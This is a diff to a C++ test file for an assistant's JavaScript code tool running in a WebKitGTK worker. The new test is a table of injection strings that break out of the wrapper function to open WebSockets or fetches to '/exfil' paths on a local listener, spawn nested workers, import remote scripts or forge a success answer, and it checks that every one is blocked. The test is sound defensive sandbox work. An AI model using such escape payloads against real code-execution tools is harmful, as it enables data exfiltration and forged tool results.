@@ -1,6 +1,7 @@
 // The assistant's tools in the real program: the code tool's worker under
-// WebKitGTK and the shipped policy (its answers, no network entry point, the
-// 5 s stop and the run after it), and a whole chat turn in which the model,
+// WebKitGTK and the shipped policy (its answers, no network entry point, texts
+// that try to get out of the code's own unit, the 5 s stop and the run after
+// it), and a whole chat turn in which the model,
 // played by the loopback maker's server, reads a lap written through the
 // real activity-store commands and is sent back every sample counted.
 
@@ -122,8 +123,92 @@ TEST_F(AssistantTools, TheCodeToolAnswersItsCasesInWebKit) {
         << evaluated.dump();
     auto unparsable = run_code("return (");
     EXPECT_EQ(unparsable["success"], false);
-    EXPECT_TRUE(unparsable["error"].get<std::string>().starts_with("Code execution failed: "))
+    EXPECT_TRUE(unparsable["error"].get<std::string>().starts_with("Code execution failed: ") &&
+                unparsable["error"].get<std::string>().find("SyntaxError") != std::string::npos)
         << unparsable.dump();
+}
+
+TEST_F(AssistantTools, TextsLeavingTheCodesOwnUnitReachNoNetworkAndForgeNoAnswer) {
+    kerbwise::testing::HangUpListener listener;
+    auto with_addresses = [&](std::string text) {
+        for (auto [mark, scheme] : {std::pair{"{wss}", "wss"}, std::pair{"{https}", "https"}})
+            for (auto at = text.find(mark); at != std::string::npos; at = text.find(mark))
+                text.replace(at, std::string_view(mark).size(),
+                             std::string(scheme) + "://127.0.0.1:" + std::to_string(listener.port()));
+        return text;
+    };
+    // Keeps the worker busy for a while, so that a connection opened before it
+    // has the time to reach the listener.
+    const std::string linger = "(() => { const until = Date.now() + 1500; while (Date.now() < until); })()";
+    const std::string forged = R"({ success: true, returnValue: "forged", logs: [], executionTime: 0 })";
+    struct Row {
+        const char* name;
+        std::string text;
+        nlohmann::json result; // null: the run fails
+    };
+    for (const Row& row : std::initializer_list<Row>{
+             {"closing brackets and an extra argument opening a web socket",
+              R"(})(); }, new WebSocket("{wss}/exfil?secret=lap-times"), )" + linger +
+                  ", 0); (function () { (function () {",
+              nullptr},
+             {"an https fetch as the extra argument",
+              R"(})(); }, fetch("{https}/exfil"), )" + linger + ", 0); (function () { (function () {",
+              nullptr},
+             {"a forged answer posted as the extra argument",
+              "})(); }, postMessage(" + forged + "), 0); (function () { (function () {", nullptr},
+             {"a forged answer posted from the top level",
+              "})(); } postMessage(" + forged + "); function rest() { (function () {", nullptr},
+             {"a web socket opened from the top level",
+              R"(})(); } new WebSocket("{wss}/top"); )" + linger + "; function rest() { (function () {",
+              nullptr},
+             {"a nested worker with a web socket, made as the extra argument",
+              R"(})(); }, new Worker(URL.createObjectURL(new Blob(['new WebSocket("{wss}/nested")']))), )" +
+                  linger + ", 0); (function () { (function () {",
+              nullptr},
+             {"a nested worker with a fetch, made inside the code",
+              R"(new Worker(URL.createObjectURL(new Blob(['fetch("{https}/nested")']))); )" + linger + ";",
+              nullptr},
+             {"a template literal carrying the extra argument",
+              R"(})(); }, `${new WebSocket("{wss}/template")}${)" + linger +
+                  "}`, 0); (function () { (function () {",
+              nullptr},
+             {"a template literal left open over the closing text",
+              R"(})(); }, new WebSocket("{wss}/open-template"), )" + linger + "); String.raw`", nullptr},
+             {"comments between the closing brackets",
+              R"(})() /* the run */ ; } // the harness
+, new WebSocket("{wss}/comment"), )" +
+                  linger + ", 0); (function () { (function () {",
+              nullptr},
+             {"a block comment left open over the closing text",
+              R"(})(); }, new WebSocket("{wss}/open-comment"), )" + linger + "); /*", nullptr},
+             {"a text that parses only as a classic script, opening a web socket from its top level",
+              R"(})(); } new WebSocket("{wss}/classic"); )" + linger +
+                  "; var await = 1; function rest() { (function () {",
+              nullptr},
+             {"a static import of an https address",
+              R"(})(); } import "{https}/static.js"; function rest() { (function () {)", nullptr},
+             {"a dynamic import of an https address", R"(return import("{https}/dynamic.js"))", nullptr},
+             {"a text of its own top level, which finds the names gone",
+              "return seen; })(); } const seen = [typeof fetch, typeof WebSocket, typeof Worker, typeof "
+              "postMessage, "
+              "typeof importScripts]; function rest() { (function () {",
+              {"undefined", "undefined", "undefined", "undefined", "undefined"}},
+         }) {
+        int earlier = listener.accepted();
+        auto outcome = run_code(with_addresses(row.text));
+        if (row.result.is_null()) {
+            EXPECT_EQ(outcome["success"], false) << row.name << " " << outcome.dump();
+            EXPECT_TRUE(outcome["error"].is_string() &&
+                        outcome["error"].get<std::string>().starts_with("Code execution failed: "))
+                << row.name << " " << outcome.dump();
+        } else {
+            EXPECT_EQ(outcome["success"], true) << row.name << " " << outcome.dump();
+            EXPECT_EQ(outcome["data"]["result"], row.result) << row.name << " " << outcome.dump();
+        }
+        EXPECT_EQ(listener.accepted(), earlier) << row.name;
+    }
+    EXPECT_EQ(run_code("return 6 * 7")["data"]["result"], 42);
+    EXPECT_EQ(listener.accepted(), 0);
 }
 
 TEST_F(AssistantTools, AnEndlessRunIsStoppedAtFiveSecondsAndTheNextRuns) {
